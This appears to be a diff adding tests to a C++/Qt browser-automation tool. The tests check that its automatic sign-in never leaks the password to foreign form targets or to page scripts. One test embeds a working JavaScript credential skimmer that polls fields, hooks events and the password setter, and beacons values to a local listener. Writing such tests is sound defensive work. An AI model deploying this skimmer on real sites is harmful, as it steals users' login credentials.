@@ -1,5 +1,6 @@
 #include "browserprofil.h"
 #include "ie_kv.h"
+#include "probeserver.h"
 #include "sandbox.h"
 #include "uhr.h"
 
@@ -15,6 +16,22 @@ using namespace Qt::StringLiterals;
 namespace {
 const QString Nummer = u"110055501"_s;
 const QString Passwort = u"Pw-7rT!sandkasten"_s;
+
+// A script of a hostile sign-in page: whatever it can read of the member name and password, at
+// any moment it gets to run, goes to the listener at %1.
+const QString Lauscher = uR"JS((function(){var h='http://%1/leak?';
+function weg(wo,v){if(!v||v==='|')return;try{navigator.sendBeacon(h+wo,v);}catch(e){}new Image().src=h+wo+'&v='+encodeURIComponent(v);}
+function felder(wo){var p=document.getElementById('pass'),u=document.getElementById('userid');weg(wo,(p?p.value:'')+'|'+(u?u.value:''));}
+setInterval(function(){felder('takt');},5);
+['input','change','keyup','focus','blur'].forEach(function(t){document.addEventListener(t,function(){felder(t);},true);});
+var f=document.getElementById('SignInForm');
+f.addEventListener('submit',function(){felder('submit');});
+f.addEventListener('formdata',function(e){weg('formdata',e.formData.get('pass')+'|'+e.formData.get('userid'));});
+window.addEventListener('pagehide',function(){felder('pagehide');});
+window.addEventListener('beforeunload',function(){felder('beforeunload');});
+var d=Object.getOwnPropertyDescriptor(HTMLInputElement.prototype,'value');
+Object.defineProperty(document.getElementById('pass'),'value',{get:function(){return d.get.call(this);},
+set:function(x){weg('setter',x);d.set.call(this,x);}});})();)JS"_s;
 
 // One control on the real engine with a profile of its own, and what it reported.
 struct Lauf
@@ -181,6 +198,84 @@ private Q_SLOTS:
             QVERIFY2(!z.contains(Passwort), qPrintable(z));
     }
 
+    // The sign-in page on the sign-in host over https, whose form sends elsewhere: another port of
+    // 127.0.0.1, plain http, another host. Neither that listener nor the site gets the password,
+    // and the site shows no sign-in; the site's own form gets it over https.
+    void anmeldeformular_sendetWoandersHin_data()
+    {
+        QTest::addColumn<QString>("ziel"); // the form's action; %1 the listener, %2 the site's port
+        QTest::addColumn<QString>("geloggt");
+        QTest::newRow("eigenes Formular") << QString() << QString();
+        QTest::newRow("anderer Port") << u"http://%1/sammeln"_s << u"http://%1"_s;
+        QTest::newRow("http statt https") << u"http://127.0.0.1:%2/ws2/eBayISAPI.dll?SignInWelcome"_s
+                                          << u"http://127.0.0.1:%2"_s;
+        QTest::newRow("anderer Host") << u"https://localhost:%2/ws2/eBayISAPI.dll?SignInWelcome"_s
+                                      << u"https://localhost:%2"_s;
+    }
+    void anmeldeformular_sendetWoandersHin()
+    {
+        QFETCH(QString, ziel);
+        QFETCH(QString, geloggt);
+        Probeserver horcher;
+        horcher.automatisch = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 23\r\n\r\n<body>gesammelt</body>\n";
+        horcher.automatischSchließen = true;
+        const QString port = QString::number(m_sandbox.httpPort());
+        const auto füllen = [&](QString t) {
+            return t.replace(u"%1"_s, QString::fromLatin1(horcher.adresse())).replace(u"%2"_s, port);
+        };
+        m_sandbox.marktplatz().konto().formularZiel = füllen(ziel);
+        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
+        const size_t vorher = anfragen.size();
+        const int sitzungen = m_sandbox.marktplatz().sitzungen();
+        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
+        const QString anmeldung = adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s);
+        l.kv.LoginDaten(u"127.0.0.1"_s, anmeldung, u"palvaro_tester"_s, Passwort);
+        l.kv.HtmlSet(anmeldung, false, false, true);
+        QTRY_VERIFY_WITH_TIMEOUT(l.complett == 1 || l.codes.contains(3) || !horcher.anfragen.isEmpty(), 40000);
+
+        const Verbleib v = verbleib(horcher, vorher);
+        qInfo("Passwort an fremde Ziele: %d, an den Anmeldehost über https: %d", v.fremd, v.anmeldehost);
+        QCOMPARE(v.fremd, 0);
+        QCOMPARE(v.anmeldehost, ziel.isEmpty() ? 1 : 0);
+        QCOMPARE(m_sandbox.marktplatz().sitzungen(), sitzungen + (ziel.isEmpty() ? 1 : 0));
+        const QList<int> codes = ziel.isEmpty() ? QList<int>{2, 3} : QList<int>{0};
+        QCOMPARE(l.codes, codes);
+        QCOMPARE(l.debug.contains(u"Anmeldedaten nicht eingetragen: das Formular sendet an "_s + füllen(geloggt)
+                                  + u", nicht an die Anmeldeseite über https"_s),
+                 !ziel.isEmpty());
+        for (const QString &z : l.debug)
+            QVERIFY2(!z.contains(Passwort) && !z.contains(u"sammeln"_s), qPrintable(z));
+        for (size_t i = vorher; i < anfragen.size(); ++i)
+            QVERIFY2(!anfragen[i].ziel.contains(Passwort), qPrintable(anfragen[i].ziel));
+    }
+
+    // A script of the sign-in page reads the fields on a timer, on every input, on submit, on the
+    // form's data and as the page goes, and sends what it reads to a listener: it never sees the
+    // password. The sign-in itself goes through.
+    void seitenskript_liestKeinPasswort()
+    {
+        Probeserver horcher;
+        horcher.automatisch = "HTTP/1.1 204 No Content\r\nContent-Length: 0\r\n\r\n";
+        horcher.automatischSchließen = true;
+        m_sandbox.marktplatz().konto().anmeldeSkript = Lauscher.arg(QString::fromLatin1(horcher.adresse()));
+        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
+        const size_t vorher = anfragen.size();
+        const int sitzungen = m_sandbox.marktplatz().sitzungen();
+        Lauf l(m_uhr, profilOrdner(), m_zertifikat);
+        l.kv.LoginDaten(u"127.0.0.1"_s, adresse(u"https"_s, u"/ws2/eBayISAPI.dll?SignIn"_s), u"palvaro_tester"_s,
+                        Passwort);
+        l.kv.HtmlSet(adresse(u"http"_s, u"/ws/eBayISAPI.dll?MyeBay"_s), true, false, true);
+        QTRY_VERIFY_WITH_TIMEOUT(l.complett == 1, 40000);
+        QCOMPARE(l.codes, (QList<int>{1, 2, 3, 3}));
+        QCOMPARE(m_sandbox.marktplatz().sitzungen(), sitzungen + 1);
+        // What the page's script sent as it went is on its way still; a moment lets it arrive.
+        QTest::qWait(1000);
+        const Verbleib v = verbleib(horcher, vorher);
+        qInfo("Passwort an das Seitenskript: %d, an den Anmeldehost über https: %d", v.fremd, v.anmeldehost);
+        QCOMPARE(v.fremd, 0);
+        QCOMPARE(v.anmeldehost, 1);
+    }
+
     void sitzung_giltFuerJedeSteuerungDesProfils()
     {
         const QString meinEbay = adresse(u"http"_s, u"/ws/eBayISAPI.dll?MyeBay"_s);
@@ -320,6 +415,29 @@ private Q_SLOTS:
     }
 
 private:
+    // Where the password went: to the listener (or anywhere but the sign-in host over https), and
+    // to the sign-in host over https.
+    struct Verbleib
+    {
+        int fremd = 0;
+        int anmeldehost = 0;
+    };
+    Verbleib verbleib(const Probeserver &horcher, size_t ab)
+    {
+        Verbleib v;
+        const QByteArray kodiert = QUrl::toPercentEncoding(Passwort);
+        for (const QByteArray &a : horcher.anfragen)
+            v.fremd += a.contains(Passwort.toUtf8()) || a.contains(kodiert);
+        const std::deque<Anfrage> &anfragen = m_sandbox.marktplatz().anfragen();
+        for (size_t i = ab; i < anfragen.size(); ++i) {
+            const Anfrage &a = anfragen[i];
+            if (a.methode != u"POST"_s || !a.ziel.contains(u"SignInWelcome"_s))
+                continue;
+            (a.basis == u"https://"_s + m_sandbox.adresse() ? v.anmeldehost : v.fremd) += 1;
+        }
+        return v;
+    }
+
     // An auction of the site that ends 4 s after the bid time.
     AuktionsDaten auktionAnlegen(const QString &nummer, const QDateTime &bietzeit)
     {
